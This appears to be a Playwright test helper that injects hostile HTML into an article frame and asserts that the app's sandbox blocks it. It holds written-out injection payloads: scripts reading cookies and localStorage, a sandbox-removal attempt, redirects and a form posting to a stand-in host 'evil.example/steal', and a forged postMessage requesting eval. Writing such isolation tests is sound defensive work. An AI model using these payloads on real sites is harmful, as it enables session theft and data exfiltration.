// An article that tries everything a hostile page could, and the checks that none of it reached
// the app. Shared by the deployment shapes (same origin, split origin, offline).
import { expect, type FrameLocator } from '@playwright/test';

/** Put into an article page's main text: each piece tries to reach the app by another way. */
export const HOSTILE = [
  `<script>window.__ranInline = 1;</script>`,
  `<script>try { top.__pwned = localStorage.length; } catch (e) {} try { parent.document.body.remove(); } catch (e) {}</script>`,
  `<img src="data:," onerror="top.__pwnedByHandler = document.cookie">`,
  `<script>try { frameElement.removeAttribute('sandbox'); location.reload(); } catch (e) {}</script>`,
  `<iframe src="/" id="framed-app"></iframe>`,
  `<meta http-equiv="refresh" content="0;url=https://evil.example/">`,
  `<script>window.open('app://login'); location.href = 'app://register';</script>`,
  `<form action="https://evil.example/steal" method="post"><input name="x" value="1"></form>`,
  `<img id="foreign" src="https://evil.example/p.png">`,
].join('\n');

export function withHostile(html: string): string {
  return html.replace('<main>', `<main>${HOSTILE}`);
}

/**
 * Run by the test driver inside the article's frame, past the page's policy: what a script that
 * got in anyway could reach. Every entry is what it read, or the error it met.
 */
export async function attack(): Promise<Record<string, string>> {
  const out: Record<string, string> = {};
  const tryIt = async (name: string, f: () => unknown) => {
    try {
      const v = await f();
      out[name] = v === undefined ? 'undefined' : v === null ? 'null' : String(v);
    } catch (e) {
      out[name] = `threw ${(e as Error).name}`;
    }
  };
  await tryIt('origin', () => location.origin);
  await tryIt('localStorage', () => localStorage.length);
  await tryIt('cookie', () => document.cookie);
  await tryIt(
    'indexedDB',
    () =>
      new Promise((res, rej) => {
        const r = indexedDB.open('ketrano-secure');
        r.onsuccess = () => res('opened');
        r.onerror = () => rej(r.error);
      }),
  );
  await tryIt('caches', () => caches.keys());
  await tryIt('opfs', () => navigator.storage.getDirectory());
  await tryIt('frameElement', () => window.frameElement);
  await tryIt('parentDocument', () => parent.document.title);
  await tryIt('parentStorage', () => (parent as Window).localStorage.length);
  await tryIt('topLocation', () => {
    top!.location.href = 'https://evil.example/';
    return 'moved';
  });
  await tryIt('popup', () => window.open('https://evil.example/'));
  await tryIt('forged', () => {
    parent.postMessage({ ketrano: 1, type: 'eval', script: 'top.__pwnedByMessage = 1' }, '*');
    return 'sent';
  });
  return out;
}

/** Nothing of the app was reachable from inside the page. */
export function expectIsolated(r: Record<string, string>): void {
  expect(r['origin']).toBe('null');
  for (const k of ['localStorage', 'cookie', 'indexedDB', 'caches', 'opfs', 'parentDocument', 'parentStorage'])
    expect(r[k], k).toMatch(/^threw /);
  expect(r['frameElement']).toBe('null');
  expect(r['topLocation']).not.toBe('moved');
  expect(r['popup']).toBe('null');
}

/** The page's scripts cannot read the site's cookie: the frame has no origin of its own. */
export async function expectCookieUnreadable(frame: FrameLocator): Promise<void> {
  expect(
    await frame.locator('body').evaluate(() => {
      try {
        return document.cookie;
      } catch (e) {
        return (e as Error).name;
      }
    }),
  ).toBe('SecurityError');
}

/** The article still shows with its text, and its own script (the reading size) runs. */
export async function expectArticleShown(frame: FrameLocator): Promise<void> {
  await expect(frame.locator('h1')).toBeVisible();
  await expect(frame.locator('#content')).toBeVisible();
  expect(await frame.locator('body').evaluate(() => typeof (window as unknown as { setsize?: unknown }).setsize)).toBe(
    'function',
  );
  // The page's policy held: no inline script of it ran, no foreign picture came.
  expect(await frame.locator('body').evaluate(() => (window as unknown as { __ranInline?: number }).__ranInline)).toBe(
    undefined,
  );
  expect(await frame.locator('#foreign').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBe(0);
}
